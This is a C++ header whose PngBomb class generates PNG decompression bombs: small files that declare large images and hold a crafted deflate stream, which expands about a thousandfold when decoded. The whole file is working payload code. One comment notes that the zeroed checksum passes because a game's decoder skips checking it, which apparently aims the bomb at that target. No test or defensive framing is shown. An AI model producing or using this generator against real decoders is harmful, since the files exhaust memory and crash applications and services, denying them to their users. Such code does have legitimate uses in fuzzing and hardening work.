#pragma once

#include <cstddef>
#include <cstdint>
#include <string>

// PNG files that are small on disk and huge once decoded: the header
// declares width x height pixels and the compressed data is a deflate block
// whose every two bits stand for 258 zero bytes, so a file of `bytes` bytes
// expands to about a thousand times that.
class PngBomb {
public:
    enum ColourType : std::uint8_t { kGrey = 0, kRgba = 6 };

    static std::string Make(std::uint32_t width, std::uint32_t height, ColourType colour,
                            std::size_t bytes) {
        std::string png = "\x89PNG\r\n\x1a\n";
        std::string header;
        Append32(header, width);
        Append32(header, height);
        header += std::string{'\x08', static_cast<char>(colour), '\0', '\0', '\0'};
        AppendChunk(png, "IHDR", header);
        const std::size_t framing = png.size() + 2 * 12 + 2 + 4;
        AppendChunk(png, "IDAT", Zlib(bytes > framing ? bytes - framing : 0));
        AppendChunk(png, "IEND", "");
        return png;
    }

private:
    // Writes bits from the lowest up, as deflate packs them.
    class Bits {
    public:
        void Put(unsigned value, int count) {
            for (int i = 0; i < count; ++i) Push((value >> i) & 1u);
        }
        // A Huffman code goes highest bit first.
        void Code(unsigned code, int length) {
            for (int i = length - 1; i >= 0; --i) Push((code >> i) & 1u);
        }
        std::string Finish() {
            if (used_ != 0) out_.push_back(static_cast<char>(pending_));
            return out_;
        }
        std::size_t size() const { return out_.size(); }

    private:
        void Push(unsigned bit) {
            pending_ |= bit << used_;
            if (++used_ == 8) {
                out_.push_back(static_cast<char>(pending_));
                pending_ = 0;
                used_ = 0;
            }
        }
        std::string out_;
        unsigned pending_ = 0;
        int used_ = 0;
    };

    // One final dynamic block: literal 0 (code 10), length 258 (code 0)
    // with distance 1 (code 0) repeated, end of block (code 11). The code
    // lengths are sent with the code-length codes 1 -> "0", 2 -> "10" and
    // 18 (a run of zeros) -> "11".
    static std::string Zlib(std::size_t bytes) {
        Bits bits;
        bits.Put(1, 1);   // the last block
        bits.Put(2, 2);   // with codes of its own
        bits.Put(29, 5);  // 286 literal and length codes
        bits.Put(0, 5);   // one distance code
        bits.Put(14, 4);  // 18 code-length codes
        const int order[] = {16, 17, 18, 0, 8, 7, 9, 6, 10, 5, 11, 4, 12, 3, 13, 2, 14, 1};
        for (const int symbol : order) {
            bits.Put(symbol == 1 ? 1 : symbol == 2 || symbol == 18 ? 2 : 0, 3);
        }
        // The code lengths of the literals, lengths and distances.
        const auto twoBits = [&bits] { bits.Code(2, 2); };
        const auto oneBit = [&bits] { bits.Code(0, 1); };
        const auto unused = [&bits](unsigned count) {
            bits.Code(3, 2);
            bits.Put(count - 11, 7);
        };
        twoBits();    // literal 0
        unused(138);  // literals 1..138
        unused(117);  // literals 139..255
        twoBits();    // end of block
        unused(28);   // the other lengths
        oneBit();     // length 258
        oneBit();     // distance 1
        // The data: a zero, then four copies of 258 bytes a byte.
        bits.Code(2, 2);
        while (bits.size() + 2 < bytes) bits.Put(0, 8);
        bits.Code(3, 2);
        // The checksum is not checked by the game's decoder.
        return std::string("\x78\x01", 2) + bits.Finish() + std::string(4, '\0');
    }

    static void Append32(std::string& out, std::uint32_t value) {
        for (int shift = 24; shift >= 0; shift -= 8) {
            out.push_back(static_cast<char>(value >> shift));
        }
    }

    static void AppendChunk(std::string& png, const std::string& type, const std::string& data) {
        Append32(png, static_cast<std::uint32_t>(data.size()));
        const std::string typed = type + data;
        png += typed;
        Append32(png, Crc(typed));
    }

    static std::uint32_t Crc(const std::string& bytes) {
        std::uint32_t crc = 0xffffffffu;
        for (const char byte : bytes) {
            crc ^= static_cast<unsigned char>(byte);
            for (int bit = 0; bit < 8; ++bit) crc = (crc >> 1) ^ (0xedb88320u & (0u - (crc & 1u)));
        }
        return crc ^ 0xffffffffu;
    }
};
